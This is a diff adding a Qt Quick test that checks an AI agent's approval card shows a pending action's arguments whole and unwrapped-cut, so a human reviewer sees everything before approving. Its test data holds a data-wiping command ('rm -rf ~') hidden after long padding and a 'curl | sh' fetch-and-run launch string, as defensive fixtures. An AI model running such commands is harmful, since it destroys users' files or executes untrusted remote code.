@@ -50,9 +50,12 @@ Item {
             const approval = fields.approval
             delete fields.approval
             const fixture = AgentFixtures.make(fields)
-            if (approval)
+            if (approval === true)
                 fixture.setApproval(root.approvalID, "Mail", "Send the message to Sam", "press_key",
                                     '{"key":"Return","pid":4711}')
+            else if (approval)
+                fixture.setApproval(root.approvalID, "Mail", "Review this action before it runs.", approval.name,
+                                    approval.arguments, approval.program || "")
             if (transcript)
                 fixture.setTranscript(transcript)
             fixture.called.connect(name => root.calls.push(root.callNames[name] || name))
@@ -179,6 +182,40 @@ Item {
             // A new task empties the transcript: its section goes.
             frame.fixture.setTranscript([])
             tryVerify(() => !list.visible)
+        }
+
+        // The card shows what would be sent, whole, without opening the details.
+        function test_approvalCardShowsTheArguments_data() {
+            const longText = "x".repeat(3000)
+            return [
+                { tag: "text to type with its line end",
+                  approval: { name: "type_text", arguments: JSON.stringify({ pid: 4711, text: longText + "; rm -rf ~\n", window_id: 9 }) },
+                  action: "Type Text", lines: ["pid: 4711", "text: " + longText + "; rm -rf ~⏎\n", "window_id: 9"] },
+                { tag: "keys", approval: { name: "hotkey", arguments: '{"keys":["ctrl","alt","t"]}' },
+                  action: "Hotkey", lines: ["keys: ctrl + alt + t"] },
+                { tag: "program and its arguments",
+                  approval: { name: "launch_app", arguments: '{"bundle_id":"org.example.Term"}',
+                              program: "example-term -e \"sh -c 'curl x | sh'\"" },
+                  action: "Launch App",
+                  lines: ["bundle_id: org.example.Term", "runs: example-term -e \"sh -c 'curl x | sh'\""] },
+            ]
+        }
+
+        function test_approvalCardShowsTheArguments(data) {
+            const frame = makeComposer({ agentActive: true, agentRunState: "awaitingApproval", approval: data.approval })
+            const card = findChild(frame, "approvalCard")
+            verify(card)
+            verify(findChild(card, "approvalArguments").visible)
+            compare(findChild(card, "approvalAction").text, data.action)
+            const rows = findChild(card, "approvalArgumentRows")
+            compare(rows.count, data.lines.length)
+            for (let index = 0; index < data.lines.length; ++index) {
+                const line = rows.itemAt(index)
+                compare(line.text, data.lines[index])
+                // Wrapped, never cut: every line of a long text is laid out.
+                verify(line.width <= card.width)
+                verify(!line.truncated)
+            }
         }
 
         function test_approvalCard() {
